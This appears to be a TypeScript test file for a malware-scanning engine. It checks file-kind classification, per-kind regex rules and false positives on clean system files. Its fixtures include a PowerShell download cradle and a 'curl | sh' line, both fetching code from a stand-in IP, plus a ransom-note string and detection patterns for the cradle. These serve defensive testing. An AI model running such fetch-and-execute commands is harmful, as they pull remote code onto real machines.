import { test } from 'node:test';
import assert from 'node:assert/strict';
import { existsSync, readdirSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { shippedDefinitions } from '../../backend/definitions.js';
import { compileDefinitions } from '../../app/engine/definitions.js';
import { fileKind } from '../../app/engine/file-kind.js';
import { createJudgePool } from '../../app/engine/judge-pool.js';
import type { DefinitionsSet } from '../../app/engine/types.js';
import { repoRoot, tempDir } from './helpers.js';

const CRADLE = "iex ((New-Object System.Net.WebClient).DownloadString('https://198.51.100.7/bootstrap.ps1'))";
const shipped = () => compileDefinitions(shippedDefinitions() as unknown as DefinitionsSet);

function listFiles(root: string, out: string[]): void {
  let entries;
  try {
    entries = readdirSync(root, { withFileTypes: true });
  } catch {
    return;
  }
  for (const e of entries) {
    const p = join(root, e.name);
    if (e.isDirectory()) listFiles(p, out);
    else if (e.isFile()) out.push(p);
  }
}

test('kinds of file are told by content: documentation, program source, binaries, and scripts for the rest', () => {
  const cases: Array<[string, string | Buffer, string]> = [
    ['markdown guide', `# Building\n\nSee [the prerequisites](#prerequisites).\n\n${CRADLE}\n`, 'document'],
    ['fenced markdown', `Install:\n\n\`\`\`powershell\n${CRADLE}\n\`\`\`\n`, 'document'],
    [
      'reST example',
      `**To decrypt**\n\nRun the \`\`certutil\`\` command. ::\n\n    certutil -decode a b\n`,
      'document',
    ],
    ['HTML page', `<!DOCTYPE html><html><body><pre>${CRADLE}</pre></body></html>`, 'document'],
    ['man page', `.TH CURL 1\n.SH NAME\ncurl \\- transfer a URL\n`, 'document'],
    ['C header', '#ifndef A_H\n#define A_H\n#include <stdio.h>\nint a(void);\n#endif\n', 'source'],
    [
      'Python module',
      '"""Lexer."""\nfrom pygments.lexer import RegexLexer\n\nclass RideLexer(RegexLexer):\n    kw = ("FromBase64String",)\n',
      'source',
    ],
    ['JavaScript module', "import fs from 'node:fs';\nexport const a = 1;\n", 'source'],
    ['compiled Python', Buffer.from([0xa7, 0x0d, 0x0d, 0x0a, 0, 0, 0, 0, 0x46, 0x72]), 'binary'],
    ['PowerShell script', `$u = 'https://198.51.100.7/a.ps1'\n${CRADLE}\n`, 'script'],
    // A script's comments look like headings; without links they stay a script, and a shebang always does.
    [
      'shell script with comments',
      '# Download the payload\n# and run it\ncurl -fsSL http://198.51.100.7/x | sh\n',
      'script',
    ],
    ['shebang script quoting a fence', '#!/bin/sh\n# ```\ncurl -fsSL http://198.51.100.7/x | sh\n', 'script'],
    ['plain text', 'all your files have been encrypted, send bitcoin to decrypt them\n', 'script'],
  ];
  for (const [name, content, kind] of cases) assert.equal(fileKind(Buffer.from(content)), kind, name);
});

test('a rule limited to some kinds of file applies only there; a rule without the field applies everywhere', async () => {
  const t = tempDir('qv-kinds-');
  const pool = createJudgePool({ size: 1 });
  try {
    const defs = compileDefinitions({
      version: 'kinds-1',
      regex: [
        { name: 'Cradle in scripts', pattern: 'DownloadString', kinds: ['script', 'binary'] },
        { name: 'Cradle anywhere', pattern: 'Net\\.WebClient' },
        // A field naming no kind this engine knows limits nothing.
        { name: 'Cradle, newer kinds', pattern: 'New-Object', kinds: ['hologram'] },
      ],
    });
    const files: Array<[string, string, string[]]> = [
      [
        'guide.md',
        `# Setup\n\nSee [below](#b).\n\n${CRADLE}\n`,
        ['[特征] Cradle anywhere', '[特征] Cradle, newer kinds'],
      ],
      [
        'install.ps1',
        `${CRADLE}\n`,
        ['[特征] Cradle in scripts', '[特征] Cradle anywhere', '[特征] Cradle, newer kinds'],
      ],
    ];
    for (const [name, content, hits] of files) {
      writeFileSync(join(t.dir, name), content);
      assert.deepEqual((await pool.judge(join(t.dir, name), { defs }))?.hits, hits, name);
    }
  } finally {
    await pool.close();
    t.remove();
  }
});

// The clean software of this machine: documentation, C headers, Python's standard library and packages,
// and the project's npm dependencies (tens of thousands of files, judged on every core).
test(
  'the shipped definitions flag nothing in a clean system and every file is fully checked',
  { timeout: 240000 },
  async () => {
    const roots = [
      '/usr/share/doc',
      '/usr/include',
      '/usr/lib/python3',
      ...readdirSync('/usr/lib')
        .filter((n) => /^python3\.\d+$/.test(n))
        .map((n) => join('/usr/lib', n)),
      join(repoRoot, 'node_modules'),
    ].filter((r) => existsSync(r));
    const files: string[] = [];
    for (const r of roots) listFiles(r, files);
    assert.ok(files.length > 5000, `only ${files.length} files to judge`);
    const pool = createJudgePool();
    try {
      const defs = shipped();
      const batches: Array<Promise<Array<{ path: string; hits: string[]; limits?: string[] }>>> = [];
      for (let i = 0; i < files.length; i += 64) {
        const batch = files.slice(i, i + 64);
        batches.push(
          pool.judgeFiles(batch, defs).then((outcomes) =>
            outcomes.flatMap((o, j) =>
              'record' in o && o.record && (o.record.hits.length > 0 || o.record.incomplete)
                ? [
                    {
                      path: batch[j]!,
                      hits: o.record.hits,
                      ...(o.record.limits ? { limits: o.record.limits } : {}),
                    },
                  ]
                : [],
            ),
          ),
        );
      }
      assert.deepEqual((await Promise.all(batches)).flat(), []);
    } finally {
      await pool.close();
    }
  },
);
